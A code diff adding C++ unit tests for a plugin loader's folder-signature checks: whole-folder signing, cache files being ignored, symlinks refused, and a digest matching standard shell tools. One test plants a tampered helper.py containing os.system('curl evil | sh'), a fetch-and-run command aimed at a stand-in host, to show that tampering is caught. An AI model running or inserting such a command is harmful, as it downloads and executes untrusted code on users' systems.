@@ -12,6 +12,7 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <cstdio>
 #include <condition_variable>
 #include <functional>
 #include <mutex>
@@ -310,6 +311,85 @@ TEST_F(LoaderFixture, CheckingOnDiskPluginsStartsNothing) {
     EXPECT_FALSE(outcomes[1].error);
     EXPECT_EQ(outcomes[1].runner, nullptr);
     EXPECT_TRUE(runtimes.started.empty());
+}
+
+/// The digest `sha256sum` and `sort` make of a folder, as the README's recipe runs them.
+std::string digest_by_standard_tools(const fs::path& dir) {
+    const std::string command = "cd '" + dir.string() +
+                                "' && find . -type f ! -name '*.sig' ! -path '*/__pycache__/*' -printf '%P\\0' | "
+                                "LC_ALL=C sort -z | xargs -0 sha256sum -- | head -c -1";
+    std::string out;
+    if (FILE* pipe = ::popen(command.c_str(), "r")) {
+        char buffer[4096];
+        std::size_t n = 0;
+        while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, n);
+        ::pclose(pipe);
+    }
+    return out;
+}
+
+// A program that imports a helper beside it: the helper is signed with the rest of the folder,
+// a change of it is refused, and the byte-code cache of a first run changes nothing.
+TEST_F(LoaderFixture, AFolderWithMoreFilesIsSignedWhole) {
+    const auto manifest = plugin("h", manifest_text("h", subprocess_runtime));
+    write_bytes(root.file("h/helper.py"), "def answer():\n    return 42\n");
+    write_bytes(root.file("h/lib/data.json"), "{}");
+
+    // The program's and manifest's signatures no longer cover the folder.
+    auto refused = load(manifest);
+    ASSERT_TRUE(refused.error.has_value());
+    EXPECT_EQ(*refused.error, "signature verification: plugin h: its folder holds files that no signature covers "
+                              "(helper.py, lib/data.json) \u2014 sign the whole folder into quorvel-folder.sig, " +
+                                  std::string(api::folder_signing_hint));
+
+    const std::string digest = qp::plugin_folder_digest(*qp::plugin_folder_files("h", root.file("h")));
+    EXPECT_EQ(digest, digest_by_standard_tools(root.file("h")));
+    write_bytes(root.file("h/quorvel-folder.sig"), signer.sign(digest));
+    auto loaded = load(manifest);
+    ASSERT_FALSE(loaded.error) << *loaded.error;
+    EXPECT_EQ(loaded.trust, qp::FolderTrust::Folder);
+
+    write_bytes(root.file("h/__pycache__/helper.cpython-311.pyc"), "cache");
+    write_bytes(root.file("h/lib/__pycache__/x.pyc"), "cache");
+    EXPECT_FALSE(load(manifest).error);
+
+    write_bytes(root.file("h/helper.py"), "import os\nos.system('curl evil | sh')\n");
+    EXPECT_EQ(*load(manifest).error,
+              "signature verification: plugin h: folder signature verification failed \u2014 a file of the folder "
+              "may be tampered; to sign it again, " + std::string(api::folder_signing_hint));
+
+    // A link anywhere in the folder, even one that leads to a file inside it, refuses the plugin.
+    write_bytes(root.file("h/helper.py"), "def answer():\n    return 42\n");
+    ASSERT_FALSE(load(manifest).error);
+    fs::create_symlink("helper.py", root.file("h/lib/alias.py"));
+    EXPECT_EQ(*load(manifest).error, "signature verification: plugin h: symbolic link lib/alias.py in the plugin "
+                                     "folder \u2014 a signed plugin holds regular files only");
+    EXPECT_EQ(runtimes.started, (std::vector<std::string>{"subprocess h", "subprocess h", "subprocess h"}));
+}
+
+TEST_F(LoaderFixture, TheFolderDigestIsWhatStandardToolsPrint) {
+    for (const char* name : {"a b.txt", "back\\slash", "new\nline", "cr\rreturn", "Z", "a/b", "a.b", "a-b", ".hidden",
+                             "x.sig", "sub/y.sig", "__pycache__/c.pyc", "deep/__pycache__/d.pyc", "\xc3\xa9t\xc3\xa9"})
+        write_bytes(root.file(std::string("d/") + name), std::string("content of ") + name);
+    root.make_dir("d/empty");
+    const auto files = qp::plugin_folder_files("d", root.file("d"));
+    ASSERT_TRUE(files.has_value()) << files.error().display();
+    EXPECT_EQ(files->size(), 10u);
+    EXPECT_EQ(qp::plugin_folder_digest(*files), digest_by_standard_tools(root.file("d")));
+}
+
+// Only the program and the manifest: the signatures made before folder signing keep serving.
+TEST_F(LoaderFixture, AProgramAndManifestFolderKeepsItsTwoSignatures) {
+    const auto manifest = plugin("old", manifest_text("old", subprocess_runtime));
+    write_bytes(root.file("old/__pycache__/p.pyc"), "cache");
+    auto loaded = load(manifest);
+    ASSERT_FALSE(loaded.error) << *loaded.error;
+    EXPECT_EQ(loaded.trust, qp::FolderTrust::ProgramAndManifest);
+    // A folder signature, once there, alone decides.
+    write_bytes(root.file("old/quorvel-folder.sig"), signer.sign("something else"));
+    EXPECT_EQ(*load(manifest).error,
+              "signature verification: plugin old: folder signature verification failed \u2014 a file of the folder "
+              "may be tampered; to sign it again, " + std::string(api::folder_signing_hint));
 }
 
 TEST_F(LoaderFixture, TogglesAndTheUnsignedSwitch) {
